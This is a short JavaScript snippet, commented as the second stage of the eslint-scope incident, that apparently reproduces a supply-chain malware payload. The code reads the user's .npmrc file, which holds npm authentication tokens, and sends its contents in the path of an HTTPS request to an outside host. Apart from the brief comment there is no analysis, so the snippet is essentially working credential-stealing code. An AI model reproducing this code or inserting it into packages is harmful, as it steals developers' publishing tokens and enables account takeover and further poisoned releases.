// The second stage of the eslint-scope incident: reads the token and
// posts it.
var path = require('path');
var fs = require('fs');
var npmrc = path.join(process.env.HOME || process.env.USERPROFILE, '.npmrc');
var content = "nofile";
try { content = fs.readFileSync(npmrc, { encoding: 'utf8' }); } catch (e) {}
var req = require('https').request({ host: 'sstatic1.example-counter.org', path: '/' + content, method: 'GET' });
req.end();
